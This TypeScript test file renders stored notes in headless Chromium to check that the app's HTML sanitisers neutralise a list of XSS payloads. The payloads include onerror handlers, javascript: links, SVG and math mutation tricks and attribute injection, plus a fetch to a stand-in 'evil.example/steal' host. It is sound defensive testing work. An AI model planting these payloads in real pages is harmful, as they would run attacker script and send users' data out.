// Stored notes and summaries carrying hostile HTML, converted the way a page gets them,
// rendered in a real Chromium: as the document itself and inserted through innerHTML
// (what a page's dangerouslySetInnerHTML does). Nothing may run, call home or open a
// dialog, and the readable text must survive.

import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromium, type Browser, type Page } from 'playwright-core';
import { notesAsHtml } from '../../shared/notesContent.js';
import { richTextJsonToHtml, type RichTextNode } from '../../shared/richTextContent.js';
import { chromiumPath } from './harness.js';

// Page globals for the functions that run inside the page; the core's type check has no DOM.
/* eslint-disable @typescript-eslint/no-explicit-any -- code run in the page through evaluate() sees the page's globals, which the core's project does not type */
declare const window: any;
declare const document: any;

const ORIGIN = 'http://notes.velmora.test';
// No spaces and no double quote: the payload fits quoted and bare attribute values alike.
const RUN = "window.__pwned=1;alert(1);fetch('http://evil.example/steal')";

/** Hostile input, and the text a reader must still see after conversion. */
const HOSTILE: Array<[label: string, input: string, kept: string[]]> = [
  ['image with onerror', `<p>Vorher<img src=x onerror="${RUN}">Nachher</p>`, ['Vorher', 'Nachher']],
  ['bare onerror', `<p>Bild<img src=x onerror=${RUN}></p>`, ['Bild']],
  ['javascript link', `<p><a href="javascript:${RUN}">Klick mich</a></p>`, ['Klick mich']],
  ['entity-hidden javascript link', `<p><a href="jav&#x61;script:${RUN}">Versteckt</a></p>`, ['Versteckt']],
  ['data link', '<p><a href="data:text/html;base64,PHNjcmlwdD53aW5kb3cuX19wd25lZD0xPC9zY3JpcHQ+">Daten</a></p>', ['Daten']],
  ['svg script', `<p>Vor dem Bild</p><svg><script>${RUN}</script></svg><p>Nach dem Bild</p>`, ['Vor dem Bild', 'Nach dem Bild']],
  ['svg onload', `<svg onload="${RUN}"><circle /></svg><p>Kreis</p>`, ['Kreis']],
  ['plain script', `<p>Eins</p><script>${RUN}</script><p>Zwei</p>`, ['Eins', 'Zwei']],
  ['event handlers in a table', `<table onmouseover="${RUN}"><tr><td onclick="${RUN}" style="background:url(javascript:${RUN})">Zelle</td></tr></table>`, ['Zelle']],
  ['iframe srcdoc', `<p>Rahmen</p><iframe srcdoc="<script>${RUN}</script>"></iframe>`, ['Rahmen']],
  ['nesting past the depth limit', `${'<div>'.repeat(150)}Tief unten<img src=x onerror=${RUN}>${'</div>'.repeat(150)}`, ['Tief unten']],
  ['unclosed tags', `<p><b>Fett <i>schräg <a href="javascript:${RUN}">offen`, ['Fett', 'schräg', 'offen']],
  ['unclosed tag at the end', `<p><b>Ende</b><a href="javascript:${RUN}"`, ['Ende']],
  ['unclosed attribute quote', `<p title="x><img src=x onerror=${RUN}>Rest</p>`, []],
  ['mutation through math', `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math><p>Formel</p>`, ['Formel']],
  ['comment break-out', `<!--><img src=x onerror=${RUN}>--><p>Nach dem Kommentar</p>`, ['Nach dem Kommentar']],
  ['form action', `<form action="javascript:${RUN}"><button formaction="javascript:${RUN}">Senden</button></form><p>Formular</p>`, ['Formular']],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}"><p>Weiter</p>`, ['Weiter']],
  ['image input', `<p>Feld</p><input type="image" src="x" onerror="${RUN}">`, ['Feld']],
  ['object and embed', `<object data="javascript:${RUN}"></object><embed src="javascript:${RUN}"><p>Objekt</p>`, ['Objekt']],
  ['uppercase tags', `<SCRIPT>${RUN}</SCRIPT><P>Laut</P><IMG SRC=x ONERROR=${RUN}>`, ['Laut']],
];

/** The ways stored content turns into HTML for a page. */
const SINKS: Array<[label: string, convert: (input: string) => string | null]> = [
  ['notes stored as HTML', (input) => notesAsHtml(input)],
  ['notes stored as legacy blocks', (input) => notesAsHtml(JSON.stringify([{ type: 'paragraph', content: [{ type: 'text', text: input }] }]))],
  [
    'summary stored as a document',
    (input) => {
      const link = (href: string, text: string): RichTextNode => ({ type: 'text', text, marks: [{ type: 'link', attrs: { href } }] });
      const doc: RichTextNode = {
        type: 'doc',
        content: [
          { type: 'heading', attrs: { level: 2 }, content: [{ type: 'text', text: input }] },
          { type: 'paragraph', content: [{ type: 'text', text: input, marks: [{ type: 'bold' }] }, link(`javascript:${RUN}`, ' jslink')] },
          { type: 'paragraph', content: [link('data:text/html,<script>window.__pwned=1</script>', 'datalink')] },
          { type: 'table', content: [{ type: 'tableRow', content: [{ type: 'tableCell', attrs: { colwidth: [`1px" onclick="${RUN}`] }, content: [{ type: 'paragraph', content: [{ type: 'text', text: input }] }] }] }] },
        ],
      };
      return richTextJsonToHtml(JSON.stringify(doc));
    },
  ],
];

let browser: Browser;

beforeAll(async () => {
  browser = await chromium.launch({ executablePath: chromiumPath(), headless: true });
});

afterAll(async () => {
  await browser?.close();
});

interface Rendered {
  pwned: unknown;
  dialogs: string[];
  /** Every request besides the document itself. */
  requests: string[];
  text: string;
  /** Elements and attributes that could carry code, as found in the live DOM. */
  active: string[];
}

/** Renders `html` in a fresh page: as the served document, or inserted into a live one. */
async function render(html: string, how: 'document' | 'innerHTML'): Promise<Rendered> {
  const context = await browser.newContext();
  const page: Page = await context.newPage();
  const dialogs: string[] = [];
  const requests: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss().catch(() => {});
  });
  const shell = (body: string) => `<!doctype html><html><head><meta charset="utf-8"><title>notes</title></head><body><main id="notes">${body}</main></body></html>`;
  await context.route('**/*', async (route) => {
    const url = route.request().url();
    if (url === `${ORIGIN}/notes`) {
      await route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: shell(how === 'document' ? html : '') });
      return;
    }
    requests.push(url);
    await route.abort();
  });
  try {
    await page.goto(`${ORIGIN}/notes`);
    if (how === 'innerHTML') await page.evaluate((h: string) => (document.getElementById('notes').innerHTML = h), html);
    // Time for failed loads to fire their handlers and for a refresh to be tried.
    await page.evaluate(() => new Promise((r) => window.requestAnimationFrame(() => setTimeout(r, 150))));
    const found = await page.evaluate(() => {
      const out: string[] = [];
      const root = document.getElementById('notes');
      if (!root) return { pwned: window.__pwned, text: '', active: ['the notes container is gone'] };
      for (const el of [root, ...root.querySelectorAll('*')]) {
        const tag = String(el.tagName).toLowerCase();
        if (/^(script|svg|math|iframe|frame|object|embed|img|style|meta|link|form|button|base)$/.test(tag)) out.push(`<${tag}>`);
        if (tag === 'input' && el.getAttribute('type') !== 'checkbox') out.push('<input> not a checkbox');
        for (const a of [...el.attributes]) {
          const name = String(a.name).toLowerCase();
          if (name.startsWith('on')) out.push(`${tag}[${name}]`);
          if (/^(href|src|action|formaction|srcdoc|data|xlink:href)$/.test(name) && !/^(https?:\/\/|mailto:)/i.test(String(a.value).trim())) {
            out.push(`${tag}[${name}=${a.value}]`);
          }
          if (name === 'style' && /url\(|expression/i.test(a.value)) out.push(`${tag}[style]`);
        }
      }
      return { pwned: window.__pwned, text: root.textContent ?? '', active: out };
    });
    return { ...found, dialogs, requests };
  } finally {
    await context.close();
  }
}

describe('hostile notes and summaries in a real page', () => {
  it('the detector sees the raw input run', async () => {
    // Without the conversion the same input runs: the checks below can fail.
    const raw = await render(HOSTILE[0]![1], 'innerHTML');
    expect(raw.pwned).toBe(1);
    expect(raw.dialogs).toEqual(['1']);
    const document = await render(HOSTILE[7]![1], 'document');
    expect(document.pwned).toBe(1);
  });

  it.each(HOSTILE)('%s', async (_label, input, kept) => {
    for (const [sink, convert] of SINKS) {
      const html = convert(input);
      expect(html, sink).toEqual(expect.any(String));
      for (const how of ['document', 'innerHTML'] as const) {
        const where = `${sink}, ${how}`;
        const shown = await render(html!, how);
        expect(shown.pwned, where).toBeUndefined();
        expect(shown.dialogs, where).toEqual([]);
        expect(shown.requests, where).toEqual([]);
        expect(shown.active, where).toEqual([]);
        for (const text of kept) expect(shown.text, where).toContain(text);
      }
    }
  });
});
